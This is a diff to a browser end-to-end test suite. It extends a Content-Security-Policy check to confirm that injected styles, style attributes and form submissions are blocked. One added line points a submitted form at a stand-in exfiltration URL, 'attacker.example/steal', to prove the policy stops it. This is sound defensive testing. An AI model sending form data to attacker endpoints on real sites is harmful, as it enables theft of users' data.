@@ -37,7 +37,7 @@ test.describe('launch paths', () => {
 });
 
 test.describe('Content-Security-Policy', () => {
-  test('the page and its answer carry the policy; injected script, inline handlers and eval are refused', async ({
+  test('the page and its answer carry the policy; injected script, handlers, eval, styles and forms are refused', async ({
     page,
     consoleGuard,
   }) => {
@@ -60,11 +60,24 @@ test.describe('Content-Security-Policy', () => {
       document.body.append(image);
       // A timer given text is eval; the page's own code runs it, not the test's evaluation.
       (setTimeout as (code: string, ms: number) => number)('window.evalRan = true;', 0);
+      const style = document.createElement('style');
+      style.textContent = 'body { outline: 9px solid rgb(255, 0, 0); }';
+      document.head.append(style);
+      const styled = document.createElement('p');
+      styled.setAttribute('style', 'position: fixed');
+      document.body.append(styled);
+      const form = document.createElement('form');
+      form.action = 'https://attacker.example/steal';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
       await new Promise((resolve) => setTimeout(resolve, 200));
       return {
         script: flags.injectedScriptRan === true,
         handler: flags.inlineHandlerRan === true,
         eval: flags.evalRan === true,
+        styleElement: getComputedStyle(document.body).outlineColor === 'rgb(255, 0, 0)',
+        styleAttribute: getComputedStyle(styled).position === 'fixed',
         seen: [...new Set(seen)].sort(),
       };
     });
@@ -72,8 +85,18 @@ test.describe('Content-Security-Policy', () => {
       script: false,
       handler: false,
       eval: false,
-      seen: ['script-src-attr', 'script-src-elem', 'script-src'].sort(),
+      styleElement: false,
+      styleAttribute: false,
+      seen: [
+        'form-action',
+        'script-src-attr',
+        'script-src-elem',
+        'script-src',
+        'style-src-attr',
+        'style-src-elem',
+      ].sort(),
     });
+    expect(new URL(page.url()).hostname).not.toBe('attacker.example');
   });
 });
 
